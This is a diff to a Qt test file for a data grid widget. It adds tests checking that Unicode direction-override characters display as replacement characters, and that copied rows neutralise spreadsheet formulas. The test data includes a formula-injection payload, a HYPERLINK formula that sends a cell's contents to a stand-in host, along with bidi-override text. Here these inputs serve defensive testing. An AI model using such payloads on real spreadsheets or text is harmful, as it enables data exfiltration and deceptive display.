@@ -1,6 +1,7 @@
 // Data grids on the small company, driven by keys and clicks: the model under Qt's model tester,
 // columns and blank columns, the empty table, the indicator, the scroll bar's three places, moving,
-// appending, deleting, posting on a change of row, Esc, leaving the grid, and copying.
+// appending, deleting, posting on a change of row, Esc, leaving the grid, direction controls shown
+// visibly, and copying.
 
 #include "datagridmodel.h"
 #include "datasource.h"
@@ -49,7 +50,8 @@ QStringList htmlRows(const QString &html)
     QStringList rows;
     static const QRegularExpression row(QStringLiteral("<tr>(.*?)</tr>"),
                                         QRegularExpression::DotMatchesEverythingOption);
-    static const QRegularExpression cell(QStringLiteral("<t[hd]( align=\"right\")?>(.*?)</t[hd]>"));
+    static const QRegularExpression cell(QStringLiteral("<t[hd]( align=\"right\")?>(.*?)</t[hd]>"),
+                                         QRegularExpression::DotMatchesEverythingOption);
     for (const auto &r : row.globalMatch(html)) {
         QStringList cells;
         for (const auto &c : cell.globalMatch(r.captured(1)))
@@ -403,6 +405,31 @@ private slots:
         QCOMPARE(m_table->state(), DataSetState::Edit); // written into the field, not yet posted
         QCOMPARE(serverNumber(1), Value(101));
         QVERIFY(m_grid->hasFocus());
+    }
+
+    // Characters that would show a text in another order than stored show as U+FFFD, in the cell and
+    // in its editor; an editor left untyped writes nothing back, as the row it is open on posts for
+    // another field's change and when it is left for another cell.
+    void directionControlsShownNotWritten()
+    {
+        const QString stored = QString::fromUtf8("Beto \u202Eotla\u202C \u200F12\u200F-34");
+        const QString shown = QString::fromUtf8("Beto \uFFFDotla\uFFFD \uFFFD12\uFFFD-34");
+        m_company->setText(QStringLiteral("DOCS"), QStringLiteral("CardName"), 2, stored);
+        m_grid->setColumns({kColumns[kNumber], {QStringLiteral("CardName"), QStringLiteral("Cliente"), 80}});
+        bind(QStringLiteral("DOCS"));
+        QCOMPARE(cell(1, 1), shown);
+        clickCell(1, 1);
+        key(Qt::Key_Return);
+        QVERIFY(m_grid->cellEditor());
+        QCOMPARE(m_grid->cellEditor()->text(), shown);
+        m_table->edit();
+        m_table->setFieldValue(QStringLiteral("DocNum"), Value(55));
+        key(Qt::Key_Down);
+        QCOMPARE(m_errors.messages, QStringList());
+        QCOMPARE(m_table->state(), DataSetState::Browse);
+        QCOMPARE(serverNumber(2), Value(55));
+        QCOMPARE(m_company->serverValue(QStringLiteral("DOCS"), QStringLiteral("CardName"), 2), Value(stored));
+        QCOMPARE(cell(1, 1), shown);
     }
 
     void changeOfRowPosts_data()
@@ -808,6 +835,73 @@ private slots:
         QCOMPARE(m_table->recNo(), 1);
         QCOMPARE(m_table->state(), DataSetState::Browse);
         QVERIFY(!m_grid->cellEditor());
+        QCOMPARE(m_errors.messages, QStringList());
+    }
+
+    // A copied row pastes into a spreadsheet as it shows: a text the spreadsheet would run as a
+    // formula goes as text behind an apostrophe, in the tab-separated text and in the HTML table
+    // alike; numbers as the grid shows them stay numbers, in either regional form.
+    void copiedFormulas_data()
+    {
+        QTest::addColumn<QString>("name");
+        QTest::addColumn<QString>("text"); // the name's tab-separated cell
+        QTest::addColumn<QString>("html"); // and its HTML cell
+        QTest::newRow("hyperlink") << "=HYPERLINK(\"http://x.example/?d=\"&A1,\"Ver factura\")"
+                                   << "\"'=HYPERLINK(\"\"http://x.example/?d=\"\"&A1,\"\"Ver factura\"\")\""
+                                   << "'=HYPERLINK(&quot;http://x.example/?d=&quot;&amp;A1,&quot;Ver factura&quot;)";
+        QTest::newRow("sum") << "=1+1"
+                             << "'=1+1"
+                             << "'=1+1";
+        QTest::newRow("at") << "@SUM(A1:A9)"
+                            << "'@SUM(A1:A9)"
+                            << "'@SUM(A1:A9)";
+        QTest::newRow("plus") << "+1"
+                              << "'+1"
+                              << "'+1";
+        QTest::newRow("minus, a formula of digits") << "-1+2"
+                                                    << "'-1+2"
+                                                    << "'-1+2";
+        QTest::newRow("negative number") << "-4.50"
+                                         << "-4.50"
+                                         << "-4.50";
+        QTest::newRow("negative with groups") << "-1,234.50"
+                                              << "-1,234.50"
+                                              << "-1,234.50";
+        QTest::newRow("negative, decimal comma") << "-1.234,50"
+                                                 << "-1.234,50"
+                                                 << "-1.234,50";
+        QTest::newRow("dash") << "- guion"
+                              << "'- guion"
+                              << "'- guion";
+        QTest::newRow("tab") << "\t=1+1"
+                             << "\"'\t=1+1\""
+                             << "'\t=1+1";
+        QTest::newRow("carriage return") << "\r=1+1"
+                                         << "\"'\r=1+1\""
+                                         << "'\r=1+1";
+        QTest::newRow("empty") << ""
+                               << ""
+                               << "";
+        QTest::newRow("date") << "15/03/2026"
+                              << "15/03/2026"
+                              << "15/03/2026";
+        QTest::newRow("equals inside") << "Total = 5"
+                                       << "Total = 5"
+                                       << "Total = 5";
+    }
+    void copiedFormulas()
+    {
+        QFETCH(QString, name);
+        QFETCH(QString, text);
+        QFETCH(QString, html);
+        m_company->setText(QStringLiteral("DOCS"), QStringLiteral("CardName"), 2, name);
+        m_grid->setColumns({kColumns[kNumber], {QStringLiteral("CardName"), QStringLiteral("Cliente"), 80}});
+        bind(QStringLiteral("DOCS"));
+        clickCell(1, 1);
+        contextMenu(m_grid->viewport(), m_grid->visualRect(m_grid->currentIndex()).center(), "Copiar fila");
+        const QMimeData *copied = QApplication::clipboard()->mimeData();
+        QCOMPARE(copied->text(), "102\t" + text);
+        QCOMPARE(htmlRows(copied->html()), QStringList{">102|" + html});
         QCOMPARE(m_errors.messages, QStringList());
     }
 
